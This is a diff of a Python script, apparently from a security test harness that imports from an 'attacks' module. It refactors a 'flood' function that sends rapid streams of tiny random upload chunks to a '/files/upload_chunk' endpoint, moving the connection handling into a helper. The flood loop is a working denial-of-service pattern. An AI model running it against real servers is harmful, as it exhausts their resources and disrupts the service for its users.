@@ -18,7 +18,7 @@ import time
 import urllib.parse
 import uuid
 
-from attacks import registration_body
+from attacks import post_kept, registration_body
 
 BOUNDARY = "tiny-chunk-boundary"
 
@@ -56,21 +56,8 @@ def flood(host, port, token, stop, results):
     sent = 0
     while time.time() < stop:
         file_id = f"tiny-{uuid.uuid4()}" if sent % 64 == 0 else file_id
-        try:
-            if conn is None:
-                conn = http.client.HTTPConnection(host, port, timeout=30)
-            conn.request("POST", "/files/upload_chunk", chunk_form(file_id, sent % 64, os.urandom(29)), headers)
-            response = conn.getresponse()
-            response.read()
-            status = response.status
-            if response.getheader("Connection", "").lower() == "close":
-                conn.close()
-                conn = None
-        except (OSError, http.client.HTTPException):
-            status = "error"
-            if conn is not None:
-                conn.close()
-            conn = None
+        conn, status = post_kept(conn, host, port, None, "/files/upload_chunk",
+                                 chunk_form(file_id, sent % 64, os.urandom(29)), headers)
         statuses[status] = statuses.get(status, 0) + 1
         sent += 1
     if conn is not None:
